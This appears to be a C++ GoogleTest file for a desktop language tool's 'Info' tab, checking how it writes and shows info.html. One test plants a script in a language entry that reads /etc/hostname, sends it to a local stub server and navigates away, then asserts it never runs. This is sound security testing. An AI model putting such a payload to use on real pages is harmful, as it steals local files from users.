// The "Info" tab on real widgets offscreen: when it writes "info.html", what it writes for a
// language without content or one its engine cannot describe, and the main window's tab over
// the samples.

#include "desktop/app/views/InfoFrame.h"

#include <gtest/gtest.h>

#include <QFile>
#include <QFileInfo>
#include <QSignalSpy>
#include <QTabWidget>
#include <QWebEngineView>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <memory>
#include <string>

#include "desktop/app/MainForm.h"
#include "desktop/app/views/BrowserFrame.h"
#include "desktop/pages/InfoPage.h"
#include "gui/ole_bridge.h"
#include "tests/desktop/desktop_fixture.h"
#include "tests/desktop/http_stub_server.h"
#include "tests/desktop/stub_dispatch.h"
#include "tests/e2e/engine_fixture.h"

namespace parlan::desktop {
namespace {

namespace fs = std::filesystem;
using test::StubObject;

// The exact bytes, CRLF included, expected whenever there is nothing to describe: content level 0,
// or a language whose engine fails.
const QByteArray kNoInfoPage(
    "<html><head><meta http-equiv=\"Content-Type\" content=\"text/html; charset=UTF-8\">"
    "<link rel=\"stylesheet\" href=\"style.css\"><title>Select word</title></head>\r\n"
    "<body><h1>No info available for this language.</h1><p><b>Related help topic:</b> "
    "<a href=\"help:2001\">How to filter language list</a></p></body></html>\r\n");

using parlan::testing::sample;

// "<missing>" keeps a page that was never written from equalling an empty one.
QByteArray readBytes(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

// Shows a TInfoFrame over a TParlanLanguage record whose languages object comes from the
// registered engine, writing info.html into the scratch html folder.
class InfoFrameTest : public testing::EngineTest {
protected:
    void SetUp() override {
        EngineTest::SetUp();
        fs::create_directories(scratch_ / "html");
        // The engines must be registered before select creates a languages object through them.
        ASSERT_EQ(registerEngines(), 0);
        page_ = QString::fromStdString((scratch_ / "html" / "info.html").string());
    }
    void TearDown() override {
        // The window and frame are destroyed before the languages object they read, and that goes
        // before the engine fixture's own teardown.
        window_.reset();
        frame_.reset();
        record_.languages.reset();
        EngineTest::TearDown();
    }

    TInfoFrame& frame() {
        if (!frame_) {
            // The frame is built on first use, so each test can fill record_ before the frame is
            // constructed over it.
            frame_ = std::make_unique<TInfoFrame>(record_);
            frame_->SetHTMLFile(page_);
        }
        return *frame_;
    }

    /// Makes the first language of `path` the record's selection, at content level `level`.
    void select(const fs::path& path, int level) {
        record_.languages = gui::createObject("lexmon5xml.languages");
        // The html folder is passed with a trailing slash.
        gui::StringRef html(QString::fromStdString((scratch_ / "html").string() + "/"));
        record_.languages.put(u"htmldir", html.arg());
        gui::StringRef file(QString::fromStdString(path.string()));
        record_.languages.put(u"stringdata", file.arg());
        record_.selectedIndex = 0;
        record_.contentLevel = level;
        std::int32_t index = 0;
        // The item property takes its index by reference, hence a named int32 rather than a
        // literal.
        const ole::Object language(
            record_.languages.getProperty(u"item", {ole::Arg::byRef(index)}).toDispatch());
        record_.silcode = gui::getString(language, u"silcode");
        record_.name = gui::getString(language, u"name");
    }

    fs::path define(const std::string& name, const std::string& info) {
        fs::path path = scratch_ / name;
        // The info text goes in as raw inner XML without escaping, so a test can put elements, or
        // escaped markup, inside it.
        std::ofstream(path, std::ios::binary)
            << "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<languages><language><info>" << info
            << "</info></language></languages>\n";
        return path;
    }

    QString page_;
    TParlanLanguage record_;
    std::unique_ptr<TInfoFrame> frame_;
    std::unique_ptr<Tmainform> window_;
};

const char kBooks[] =
    "<name>Bk</name><code>bko</code><wherespoken><c>Spain</c></wherespoken>"
    "<books><book printyear=\"1999\">Grammar</book></books>";

TEST_F(InfoFrameTest, WritesAndShowsThePageOnEveryChange) {
    const fs::path file = define("books.xml", kBooks);
    select(file, 2);
    frame().ShowLanguage();
    const QByteArray written = readBytes(page_);
    // The file holds exactly the page InfoPage builds plus CRLF, in UTF-8.
    EXPECT_EQ(written, (InfoPage(record_) + "\r\n").toUtf8());
    EXPECT_TRUE(written.contains("<li>Grammar. 1999. </li>"));
    EXPECT_FALSE(written.startsWith("\xef\xbb\xbf")) << "no byte-order mark";
    EXPECT_EQ(frame().browserframe1->CurrentFile(), page_);

    // The same language again (a file opened again, which may have changed) builds the page
    // again.
    ASSERT_TRUE(QFile::remove(page_));
    frame().ShowLanguage();
    EXPECT_EQ(readBytes(page_), written);
}

TEST_F(InfoFrameTest, ContentLevelZeroAlwaysGivesTheNoInfoPage) {
    select(define("books.xml", kBooks), 0);
    frame().ShowLanguage();
    EXPECT_EQ(readBytes(page_), kNoInfoPage);
    EXPECT_EQ(frame().browserframe1->CurrentFile(), page_);
    // Level 1 is enough for the language's own page.
    record_.contentLevel = 1;
    frame().ShowLanguage();
    EXPECT_TRUE(readBytes(page_).contains("<h1>Bk</h1>"));
}

TEST_F(InfoFrameTest, NoSelectedLanguageWritesNothing) {
    select(define("books.xml", kBooks), 2);
    // An index of -1 means no selection: nothing is written and the browser shows no file.
    record_.selectedIndex = -1;
    frame().ShowLanguage();
    EXPECT_FALSE(QFileInfo::exists(page_));
    EXPECT_TRUE(frame().browserframe1->CurrentFile().isEmpty());
}

// A failure in the head would otherwise leave the page of the language before on screen.
TEST_F(InfoFrameTest, ALanguageItsEngineCannotDescribeGetsTheNoInfoPage) {
    select(define("books.xml", kBooks), 2);
    frame().ShowLanguage();
    ASSERT_TRUE(readBytes(page_).contains("<h1>Bk</h1>"));

    auto log = std::make_shared<test::StubLog>();
    auto root = StubObject::create("root", log);
    // The stub's only item fails when Summary is read, so building the page throws after an
    // earlier language's page was shown.
    root->addItem().fail(u"Summary", u"Access violation");
    record_.languages = root->object();
    record_.name = "Broken";
    frame().ShowLanguage();
    EXPECT_EQ(readBytes(page_), kNoInfoPage);
    EXPECT_EQ(frame().browserframe1->CurrentFile(), page_);
}

TEST_F(InfoFrameTest, APageThatCannotBeWrittenIsLeftOutQuietly) {
    select(define("books.xml", kBooks), 2);
    // The "missing" folder does not exist, so writing fails.
    frame().SetHTMLFile(QString::fromStdString((scratch_ / "missing" / "info.html").string()));
    EXPECT_NO_THROW(frame().ShowLanguage());
    EXPECT_TRUE(frame().browserframe1->CurrentFile().isEmpty());
    // The page without content has no guard: its failure is the caller's.
    record_.contentLevel = 0;
    // At content level 0, the write failure reaches the caller.
    EXPECT_THROW(frame().ShowLanguage(), std::exception);
}

// A language file's information is shown, never run: a script in an entry neither reads a file
// of the machine nor sends anything anywhere, and the page stays the one the tab wrote.
TEST_F(InfoFrameTest, AScriptInTheLanguagesInformationNeverRuns) {
    parlan::testing::HttpStubServer server;
    // Escaped in the XML, the script becomes a real script element in the page. It tries to read a
    // local file, send it to the stub server, and navigate there.
    const std::string script =
        "&lt;script&gt;document.title='ran';var x=new XMLHttpRequest();"
        "try{x.open('GET','file:///etc/hostname',false);x.send();}catch(e){}"
        "new Image().src='" +
        server.Url().toString().toStdString() +
        "/?'+encodeURIComponent(x.responseText);location.href='" +
        server.Url().toString().toStdString() + "/away';&lt;/script&gt;";
    const fs::path file =
        define("script.xml", "<name>Sc</name><code>scr</code><extrainfo><item name=\"Notes\">" +
                                 script + "</item></extrainfo>");
    select(file, 2);
    // Only the web engine runs scripts, so without it the test would show nothing.
    ASSERT_TRUE(frame().browserframe1->UsesWebEngine());
    frame().show();
    QSignalSpy shown(frame().browserframe1, &Tbrowserframe::PageShown);
    frame().ShowLanguage();
    ASSERT_TRUE(readBytes(page_).contains("<script>")) << "the script reaches the page";
    // Waits up to 20 seconds for the page, then 1.5 seconds more for any request the script might
    // send.
    ASSERT_TRUE(shown.wait(20000));
    QSignalSpy requests(&server, &parlan::testing::HttpStubServer::requestReceived);
    requests.wait(1500);
    // The streamed message is evaluated only on failure, when targets is not empty, so front() is
    // safe to call there.
    EXPECT_TRUE(server.targets.empty()) << server.targets.front().toStdString();
    QWebEngineView* view = frame().browserframe1->WebView();
    ASSERT_NE(view, nullptr);
    // The title is still the page's own, so document.title was never set; the URL is still the
    // written page, so no navigation happened.
    EXPECT_EQ(view->title(), "Sc");
    EXPECT_EQ(view->url(), QUrl::fromLocalFile(page_));
}

TEST_F(InfoFrameTest, TheInfoTabOfTheMainWindowDescribesEachSample) {
    struct Case {
        const char* file;
        const char* heading;
        const char* link;
    } cases[] = {
        {"spanish.xml", "<h1>Spanish</h1>", "show_language.asp?code=spa\">spa</a>"},
        {"korean.xml", "<h1>Korean</h1>", "show_language.asp?code=kor\">kor</a>"},
        {"spanish.qpm", "<h1>Spanish</h1>", "show_language.asp?code="},
    };
    window_ = std::make_unique<Tmainform>();
    // TntFormCreate builds the tabs; the Info frame is expected as the second one, titled "Info".
    window_->TntFormCreate();
    TInfoFrame& info = *window_->InfoFrame1;
    EXPECT_EQ(window_->PageTabs->indexOf(&info), 1);
    EXPECT_EQ(window_->PageTabs->tabText(1), "Info");
    for (const Case& c : cases) {
        // Opening each sample rewrites the Info tab's page; the .qpm sample is only expected to
        // have the code link's start.
        window_->FileOpen1Accept(sample(c.file));
        const QByteArray written = readBytes(info.HTMLFile());
        EXPECT_TRUE(written.contains(c.heading)) << c.file;
        EXPECT_TRUE(written.contains(c.link)) << c.file;
        EXPECT_TRUE(written.endsWith("</body></html>\r\n")) << c.file;
        EXPECT_EQ(info.browserframe1->CurrentFile(), info.HTMLFile()) << c.file;
    }
}

}  // namespace
}  // namespace parlan::desktop
